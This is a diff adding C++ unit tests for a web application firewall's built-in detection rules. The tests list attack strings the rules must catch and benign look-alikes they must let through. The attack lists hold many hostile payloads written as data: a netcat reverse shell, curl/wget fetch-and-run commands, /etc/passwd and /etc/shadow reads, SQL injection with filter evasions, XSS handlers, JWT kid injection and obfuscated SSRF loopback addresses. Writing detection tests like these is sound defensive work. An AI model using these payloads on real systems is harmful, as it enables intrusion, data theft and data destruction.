@@ -12,7 +12,10 @@
 #include <string_view>
 #include <vector>
 
+#include "base/base64.h"
+#include "base/json.h"
 #include "net/http/http.h"
+#include "net/http/query.h"
 #include "waf/decode.h"
 #include "waf/engine.h"
 #include "waf/redact.h"
@@ -195,7 +198,7 @@ const std::vector<RowExamples>& rowExamples() {
       {"kavren.openredirect.scheme",
        {"javascript:alert(1)", "data:text/html;base64,PHN2Zz4=", "file:///etc/passwd",
         "Referer: vbscript:msgbox(1)"},
-       {"https://example.com", "data: 1", "mailto:a@example.com"}},
+       {"https://example.com", "data: 1", "mailto:a@example.com", "data:image/png;base64,iVBORw0KGgo="}},
       {"kavren.smuggling.multiple_content_length",
        {"Content-Length: 5, 6", "Content-Length: 10,10"},
        {"Content-Length: 42", "Content-Type: text/html; charset=utf-8"}},
@@ -531,6 +534,264 @@ TEST(BuiltinRulesMendTest, ScannerAndBotNamesCountOnlyInTheUserAgent) {
   EXPECT_TRUE(matches("kavren.scanner.user_agent", "User-Agent: x%0Asqlmap"));
 }
 
+// The answer of an engine holding the built-in list for one request ("" when nothing matches).
+std::string matchedRule(std::string_view method, std::string_view path, std::string_view rawQuery = {},
+                        std::vector<std::pair<std::string_view, std::string_view>> headers = {},
+                        std::string_view body = {}) {
+  static Engine* const engine = [] {
+    auto* e = new Engine();
+    e->UpdateRules(BaselineRules());
+    return e;
+  }();
+  net::http::Request req;
+  req.method = method;
+  req.url.path = path;
+  req.url.rawQuery = rawQuery;
+  req.host = "app.example";
+  for (const auto& [name, value] : headers) req.header.Add(name, value);
+  const MatchResult m = engine->Evaluate(req, body, "203.0.113.9");
+  return m.Matched ? m.Rule.ID : "";
+}
+
+// A scanner match bans the client for a day, so the scanner rows name whole path segments and exact file
+// names: ordinary paths that hold those names as parts of words pass, the probes themselves do not.
+TEST(BuiltinRulesMendTest, ScannerRowsMatchWholeSegmentsAndExactNames) {
+  constexpr std::string_view kOrdinary[] = {
+      "/docs/kubeconfig-setup", "/org/repo/src/branch/main/.env.example", "/apis/payments/v1/charges",
+      "/api/v1.0/version", "/blog/dockerfile-best-practices", "/docs/docker-compose-guide", "/phpinfo-explained",
+      "/environment", "/.envrc", "/docs/.env-files", "/roles/administrator", "/team/administrators",
+      "/wp-admin-theme-guide", "/api/v1/pods-of-whales", "/shop/containers/jsonl",
+      "/images/json-logo.png", "/terraform.tfstate-explained", "/git/config", "/api/v1/nodes",
+      "/courses/test.php-basics", "/my.git/info/refs"};
+  for (std::string_view path : kOrdinary) {
+    EXPECT_EQ(matchedRule("GET", path), "") << path;
+  }
+  // The same names as query values of an ordinary page.
+  EXPECT_EQ(matchedRule("GET", "/search", "q=kubeconfig-setup&role=administrator&doc=.env.example"), "");
+
+  constexpr std::pair<std::string_view, std::string_view> kProbes[] = {
+      {"/.env", "kavren.scanner.paths"}, {"/.env.bak", "kavren.scanner.paths"},
+      {"/app/.env.old", "kavren.scanner.paths"}, {"/.env~", "kavren.scanner.paths"},
+      {"/.ENV;jsessionid=1", "kavren.scanner.paths"}, {"/.git/config", "kavren.scanner.paths"},
+      {"/.git", "kavren.scanner.paths"}, {"/.svn/wc.db", "kavren.scanner.paths"},
+      {"/.DS_Store", "kavren.scanner.paths"}, {"/.vscode/sftp.json", "kavren.scanner.paths"},
+      {"/wp-config.php.bak", "kavren.scanner.paths"}, {"/config/database.yml~", "kavren.scanner.paths"},
+      {"/blog/wp-login.php", "kavren.scanner.paths"}, {"/blog/wp-admin/", "kavren.scanner.paths"},
+      {"/administrator/", "kavren.scanner.paths"}, {"/phpMyAdmin-5.2.1/", "kavren.scanner.paths"},
+      {"/phpinfo.php", "kavren.scanner.paths"}, {"/info.php", "kavren.scanner.paths"},
+      {"/install.php", "kavren.scanner.paths"}, {"/.index.php.swp", "kavren.scanner.paths"},
+      {"/api/v1/namespaces/kube-system/secrets", "kavren.scanner.infra_devops"},
+      {"/api/v1/pods", "kavren.scanner.infra_devops"},
+      {"/apis/apps/v1/deployments", "kavren.scanner.infra_devops"},
+      {"/apis/rbac.authorization.k8s.io/v1/clusterroles", "kavren.scanner.infra_devops"},
+      {"/runningpods/", "kavren.scanner.infra_devops"}, {"/v1.41/containers/json", "kavren.scanner.infra_devops"},
+      {"/containers/json", "kavren.scanner.infra_devops"}, {"/v1.43/version", "kavren.scanner.infra_devops"},
+      {"/v2/_catalog", "kavren.scanner.infra_devops"}, {"/docker-compose.yml", "kavren.scanner.infra_devops"},
+      {"/app/docker-compose.prod.yaml", "kavren.scanner.infra_devops"},
+      {"/Dockerfile", "kavren.scanner.infra_devops"}, {"/Jenkinsfile", "kavren.scanner.infra_devops"},
+      {"/.kube/config", "kavren.scanner.infra_devops"}, {"/kubeconfig", "kavren.scanner.infra_devops"},
+      {"/terraform.tfstate", "kavren.scanner.infra_devops"}};
+  for (const auto& [path, id] : kProbes) {
+    EXPECT_EQ(matchedRule("GET", path), id) << path;
+  }
+  // Encoded, and as a query value naming a path.
+  EXPECT_EQ(matchedRule("GET", "/%2eenv"), "kavren.scanner.paths");
+  EXPECT_EQ(matchedRule("GET", "/download", "file=/.git/config"), "kavren.scanner.paths");
+  EXPECT_EQ(matchedRule("GET", "/download", "file=.env"), "kavren.scanner.paths");
+}
+
+// Row 71 is a separator followed by a command: prose and markdown with a bar, a semicolon or a command word
+// in them are not that idiom.
+TEST(BuiltinRulesMendTest, ObfuscatedCommandRowWantsTheSeparatorThenCommandIdiom) {
+  constexpr std::string_view kRow = "kavren.rce.obfuscated";
+  constexpr std::string_view kOrdinary[] = {
+      "| ID | Name |\n|----|------|\n| 1 | Tent |", "| id | name |\n| 42 | x |", "see ticket; id 42",
+      "I love dogs; cat people are fine too", "rainy day; curl up with a book", "a | bash the door",
+      "notes:\nid card lost\ncat food", "Steps: open the shell; cat is a command", "a|b|id-card",
+      "Release notes\n\ncurl is now 8.5", "ids; identity; idle"};
+  for (std::string_view text : kOrdinary) {
+    EXPECT_FALSE(matches(kRow, text)) << text;
+  }
+  EXPECT_EQ(matchedRule("POST", "/api/v1/issues/1/comments", {}, {{"Content-Type", "application/json"}},
+                        R"({"body":"| ID | Status |\n|----|--------|\n| 7 | open |","note":"see ticket; id 42"})"),
+            "");
+  constexpr std::string_view kAttacks[] = {
+      "1|id", "1;id;", "x||id", "x; id", "127.0.0.1\nid", "127.0.0.1\nwhoami", "x;w'h'o'a'm'i",
+      "x;c'a't /etc/passwd", "a|w\"g\"et http://x.example/s", "x;cu\\rl x.example", "x;b$@ash -i",
+      "x;cat /etc/passwd", "x|cat${IFS}/etc/passwd", "x; curl http://x.example/s.sh", "x; wget -q x.example/a",
+      "x| bash -i", "x;/bin/sh -c id", "x\n/bin/bash -i", "x;nc -e /bin/sh 10.0.0.1 4444", "x;$(id)",
+      "x%0aid", "x;i\"d", "cat$IFS/etc/passwd", "sh<<<id", "ip=1%26id", "ip=1.1.1.1&whoami"};
+  for (std::string_view text : kAttacks) {
+    EXPECT_TRUE(matches(kRow, text)) << text;
+  }
+}
+
+std::string jwtWithHeader(std::string_view header) {
+  return base::Base64RawURLEncode(header) + "." + base::Base64RawURLEncode(R"({"sub":"1","tenant_id":"t1"})") +
+         ".c2lnbmF0dXJl";
+}
+
+// A kid injection in a token as it is sent, base64url-encoded, wherever row 67 reads: the auth headers, the
+// query and the body.
+TEST(BuiltinRulesMendTest, KidInjectionIsFoundInTheEncodedToken) {
+  constexpr std::string_view kRow = "kavren.auth.jwt_kid_injection";
+  constexpr std::string_view kInjected[] = {
+      R"({"alg":"RS256","kid":"../../../dev/null"})", R"({"alg":"RS256","kid":"/dev/null"})",
+      R"({"kid":"x' UNION SELECT 'secret","alg":"RS256"})", R"({"alg":"RS256","kid":"k1\u0000"})",
+      R"({"typ":"JWT","kid":"key' OR '1'='1","alg":"RS256"})", R"({ "kid" : "..\\..\\keys\\k", "alg":"ES256"})",
+      R"({"alg":"RS256","kid":"1;drop/**/table keys"})"};
+  for (std::string_view header : kInjected) {
+    const std::string token = jwtWithHeader(header);
+    EXPECT_EQ(matchedRule("GET", "/api/orders", {}, {{"Authorization", "Bearer " + token}}), kRow) << header;
+    EXPECT_EQ(matchedRule("GET", "/api/orders", {}, {{"Cookie", "theme=dark; session=" + token}}), kRow) << header;
+    // The query and the body are read by earlier rows too (traversal, NUL, SQL), which see the decoded header.
+    EXPECT_NE(matchedRule("GET", "/callback", "state=x&id_token=" + token), "") << header;
+    EXPECT_NE(matchedRule("POST", "/oauth/token", {}, {{"Content-Type", "application/json"}},
+                          R"({"assertion":")" + token + R"("})"),
+              "")
+        << header;
+    EXPECT_TRUE(matches(kRow, "id_token=" + token)) << header;
+  }
+  for (std::string_view header : {R"({"alg":"RS256","typ":"JWT","kid":"2024-05-key-1"})"sv,
+                                  R"({"alg":"ES256","kid":"a1b2c3d4e5"})"sv}) {
+    EXPECT_EQ(matchedRule("GET", "/api/orders", {}, {{"Authorization", "Bearer " + jwtWithHeader(header)}}), "")
+        << header;
+  }
+}
+
+// The families of rows written from their descriptions: attacks each row must find, with the encodings and
+// evasions that passed before (keyword separators SQL engines accept, stacked statements, handlers outside the
+// listed names, split schemes, short and expanded loopback forms), and ordinary texts that look like them and
+// that no built-in row may block, wherever the rows read them.
+struct FamilyCase {
+  std::string_view family;
+  std::vector<std::pair<std::string_view, std::vector<std::string_view>>> attacks;  // row id, texts
+  std::vector<std::string_view> lookalikes;
+  bool ssrf = false;  // the look-alikes are URL values (the SSRF rows read those alone)
+};
+
+void PrintTo(const FamilyCase& c, std::ostream* os) { *os << c.family; }
+
+const std::vector<FamilyCase>& familyCases() {
+  static const std::vector<FamilyCase> cases = {
+      {"SQLStatements",
+       {{"kavren.sqli.drop_table",
+         {"1;DROP\vTABLE users", "1; drop/**/table t", "1;\u00a0DROP TABLE x", "1;DROP#c\nTABLE users",
+          "1;drop-- c\ntable users", "1; /*!50000DROP*/ TABLE x", "1; TRUNCATE TABLE logs", "1'; truncate users--",
+          "1; DELETE FROM users", "1;delete/**/from users", "1; ALTER TABLE users ADD x int", "1; SHUTDOWN--",
+          "1%3B%20DROP%20TABLE%20users"}},
+        {"kavren.sqli.insert_into",
+         {"1; UPDATE users SET role='admin'", "x'; update users set pass='x' where 1--",
+          "1;INSERT/**/INTO users VALUES(1)", "1 INSERT INTO t SELECT * FROM s", "1;select * from users",
+          "1; SELECT pg_sleep(5)", "1; EXEC xp_cmdshell 'dir'", "1;exec('sel'+'ect 1')", "1; DECLARE @x int",
+          "1; CALL proc(1)", "1 UNION SELECT 1 INTO OUTFILE '/tmp/x'", "1;\vselect\v1"}}},
+       {"Please select the size you want; then click add", "I'll update my profile and set it to private",
+        "Insert into the slot, then select one", "Drop me a line; delete the old one", "drop tables from the list",
+        "Call me (maybe); select one from the list", "truncate the text; alter the plan"}},
+      {"SQLFunctionsAndQueries",
+       {{"kavren.sqli.time_based",
+         {"1 and sleep(5)", "1;WAITFOR\vDELAY '0:0:5'", "1 AND RANDOMBLOB(500000000)", "generate_series(1,10000000)",
+          "1 and 1=(select count(*) from a, b, c)", "dbms_lock.sleep(5)", "1 and pg_sleep\u00a0(5)", "SLEEP (5)"}},
+        {"kavren.sqli.function_calls",
+         {"1 AND EXTRACTVALUE(1,CONCAT(0x5c,version()))", "updatexml(1,concat(0x7e,user()),1)", "1 AND ELT(1=1,1)",
+          "iif(1=1,1,0)", "CAST(version() AS int)", "convert(int,@@version)", "CHAR(113)+CHAR(120)",
+          "CASE WHEN 1=1 THEN 1 ELSE 0 END", "1 OR (SELECT 1)=1", "x'||UTL_HTTP.REQUEST('http://x')||'",
+          "; exec master..xp_cmdshell 'ping x'", "1 PROCEDURE ANALYSE(EXTRACTVALUE(1,1),1)",
+          "exp(~(select*from(select user())x))", "concat/**/('a',1)", "(select top 1 name from sysobjects)"}},
+        {"kavren.sqli.information_schema",
+         {"union select table_name from information_schema.tables", "select * from sysibm.systables",
+          "from rdb$relations", "select * from master..sysdatabases", "from mysql.user", "select banner from v$version",
+          "1' union select 1 from dual--", "select name from sys.objects"}}},
+       {"sleep (8 hours)", "benchmark (results)", "the version (2.1)", "(select all that apply)",
+        "In case when it rains, then stay home", "Casting call: cast (as in theatre)", "char (the fish)",
+        "const s = a.concat(b);", "count(items)", "a dual sim phone from dual", "user(s) can log in",
+        "email@example.com"}},
+      {"SQLTautologies",
+       {{"kavren.xpath.injection",
+         {"' or 'a'='a", "\" or \"x\"=\"x", "') or ('x'='x", "' or ''='", "' OR username LIKE '%",
+          "'/**/or/**/'1'='1", "' or\v'1'='1", "1' and 'x'='x", "' || 1=1--", "x' or not 1=2--",
+          "count(/child::node())"}},
+        {"kavren.auth.bypass", {"admin'--", "admin')--", "admin'/*", "admin' or 1", "admin\"#", "admin'\v--"}}},
+       {"O'Reilly and 2 others", "tom's and jerry's 2 cats", "Grandma's recipe: select 2 eggs, or 3",
+        "'hello' or 'hi' are greetings", "It's 5 or 6 = ok?", "\"Anna & Tom\" printed on them", "admin's page"}},
+      {"ScriptInMarkup",
+       {{"kavren.xss.event_handler",
+         {"<input autofocus onfocus=alert(1)>", "<details open ontoggle=alert(1)>", "<body onpageshow=alert(1)>",
+          "<a href=\"x\"onauxclick=alert(1)>", "<svg/onload=alert(1)>", "<x onwheel = alert(1)>",
+          "<div title='a' onbeforeinput=alert(1)>", "%3Cinput%20onblur%3Dalert(1)%3E"}},
+        {"kavren.xss.javascript_uri",
+         {"java\tscript:alert(1)", "jav&#x09;ascript:alert(1)", "jav&#x0A;ascript:alert(1)", "java&Tab;script:x",
+          "javas<!-- -->cript:alert(1)", "javas]]><![CDATA[cript:alert(1)", "JaVaScRiPt\n:alert(1)"}},
+        {"kavren.xss.data_uri",
+         {"data:text/html,<script>", "da\tta:text/html;base64,PHN", "data:application/xhtml+xml,x"}}},
+       {"<a href=\"/online=1\">x</a>", "<a href='https://x.example/?online=yes'>x</a>", "<p>Only onions</p>",
+        "online=1&onion=2", "<button class=\"btn btn-primary\" type=\"submit\">Save</button>", "java script: notes",
+        "learn javascript today", "data:image/png;base64,iVBORw0KGgo=", "metadata: text/html",
+        R"({"avatar":"data:image/jpeg;base64,/9j/4AAQSkZJRg=="})",
+        "<data-online value=1>"}},
+      {"CommandSubstitution",
+       {{"kavren.rce.backtick_exec",
+         {"`id`", "x`whoami`", "1`cat /etc/passwd`", "`/bin/ls -la`", "q=`uname -a`", "\"`sleep 5`\""}},
+        {"kavren.rce.subshell_exec",
+         {"$(id)", "$(cat /etc/passwd)", "$( whoami )", "x$(sleep 5)", "$(/bin/sh -c id)"}}},
+       {"the `id` field", "run `ls -la` to list", "use `config.yaml`", "```bash\nnpm ls --depth=0\n```",
+        "(`tmp`)", "**`curl`**", "fetch(`/api/v1/items?page=${page}`)", "rename `tmp` to `pending_orders`",
+        "$(document).ready(fn)", "$('.btn').click()", "$(this).hide()", "$5 (approx)", "$()"}},
+      {"FileReads",
+       {{"kavren.lfi.etc_passwd", {"/etc/./passwd", "\\etc\\passwd", "..\\..\\etc\\shadow", "/etc//hosts"}},
+        {"kavren.protocol.path_traversal_bypass",
+         {"..%c0%af..%c0%afetc", "..%u2215..%u2215etc/passwd", "..\u2215..\u2215etc", "..%e0%80%af"}}},
+       {"/etcetera/hosts", "/etc/passwords-guide", "/images/logo.png", "/a..b/c", "wait...what"}},
+      {"Loopback",
+       {{"kavren.ssrf.internal_services",
+         {"http://127.1/", "http://127.0.0.2/", "http://127.000.000.001/", "http://0/", "http://0:8080/admin",
+          "http://[0:0:0:0:0:0:0:1]/", "http://[0000::1]/", "http://[::]/", "http://[::ffff:7f00:1]/",
+          "http://[::ffff:127.0.0.2]/", "http://user@127.1/", "127.0.0.3"}},
+        {"kavren.ssrf.obfuscated_ip",
+         {"http://0x7f.1/", "http://0177.1/", "http://0x7f.0.0.1/", "http://2130706434/", "http://0xa9fea9fe/",
+          "http://0251.0376.0251.0376/", "http://0xa9.0xfe.0xa9.0xfe/"}}},
+       {"0", "10", "https://example.com/0/", "https://example.com/page/127.1", "fe80::1", "172.32.0.1",
+        "https://cdn.example.com/v2/", "2001:db8::1", "12130706433", "https://example.com/?page=0&size=127",
+        "2145551234", "017612345678", "sms:+12145551234"},
+       true},
+  };
+  return cases;
+}
+
+class BuiltinFamilyTest : public ::testing::TestWithParam<FamilyCase> {};
+
+TEST_P(BuiltinFamilyTest, FindsTheAttacksAndPassesTheLookalikes) {
+  const FamilyCase& c = GetParam();
+  for (const auto& [id, texts] : c.attacks) {
+    for (std::string_view text : texts) EXPECT_TRUE(matches(id, text)) << id << " should match: " << text;
+  }
+  for (std::string_view text : c.lookalikes) {
+    const std::string q = net::http::QueryEscape(text);
+    if (c.ssrf) {
+      EXPECT_EQ(matchedRule("GET", "/go", "url=" + q + "&next=" + q), "") << text;
+      EXPECT_EQ(matchedRule("POST", "/api/hooks", {}, {{"Content-Type", "application/json"}},
+                            R"({"webhook":)" + base::json::Quote(text) + "}"),
+                "")
+          << text;
+      continue;
+    }
+    EXPECT_EQ(matchedRule("GET", "/search", "q=" + q + "&page=1"), "") << "query: " << text;
+    EXPECT_EQ(matchedRule("POST", "/comments", {}, {{"Content-Type", "application/x-www-form-urlencoded"}},
+                          "comment=" + q + "&notify=on"),
+              "")
+        << "form: " << text;
+    EXPECT_EQ(matchedRule("POST", "/api/comments", {}, {{"Content-Type", "application/json"}},
+                          R"({"body":)" + base::json::Quote(text) + R"(,"format":"markdown"})"),
+              "")
+        << "json: " << text;
+  }
+}
+
+INSTANTIATE_TEST_SUITE_P(Families, BuiltinFamilyTest, ::testing::ValuesIn(familyCases()),
+                         [](const ::testing::TestParamInfo<FamilyCase>& info) {
+                           return std::string(info.param.family);
+                         });
+
 // "&" separates query and form pairs: a parameter whose name is a command word is not a command.
 TEST(BuiltinRulesMendTest, QueryPairSeparatorIsNotACommandSeparator) {
   constexpr std::string_view kOrdinary[] = {"page=2&cmd=view", "page=2&id=5", "a=1&sh=2", "a=b&cat=books",
@@ -771,12 +1032,21 @@ TEST(BuiltinRulesEngineTest, SetsAnswerAsTheRulesTestedOneByOne) {
     return a.Matched;
   };
   int matched = 0, requests = 0;
+  // Every example of every row, and the attacks and look-alikes of the row families.
+  std::vector<std::pair<std::string_view, std::vector<std::string_view>>> examples;
   for (const RowExamples& row : rowExamples()) {
     std::vector<std::string_view> texts = row.match;
     texts.insert(texts.end(), row.pass.begin(), row.pass.end());
+    examples.emplace_back(row.id, std::move(texts));
+  }
+  for (const FamilyCase& family : familyCases()) {
+    for (const auto& [id, texts] : family.attacks) examples.emplace_back(id, texts);
+    examples.emplace_back(family.family, family.lookalikes);
+  }
+  for (const auto& [name, texts] : examples) {
     for (std::string_view text : texts) {
       for (const auto& [where, place] : places) {
-        SCOPED_TRACE(std::string(row.id) + " / " + std::string(where) + ": " + std::string(text));
+        SCOPED_TRACE(std::string(name) + " / " + std::string(where) + ": " + std::string(text));
         net::http::Request r;
         browser(r);
         std::string body;
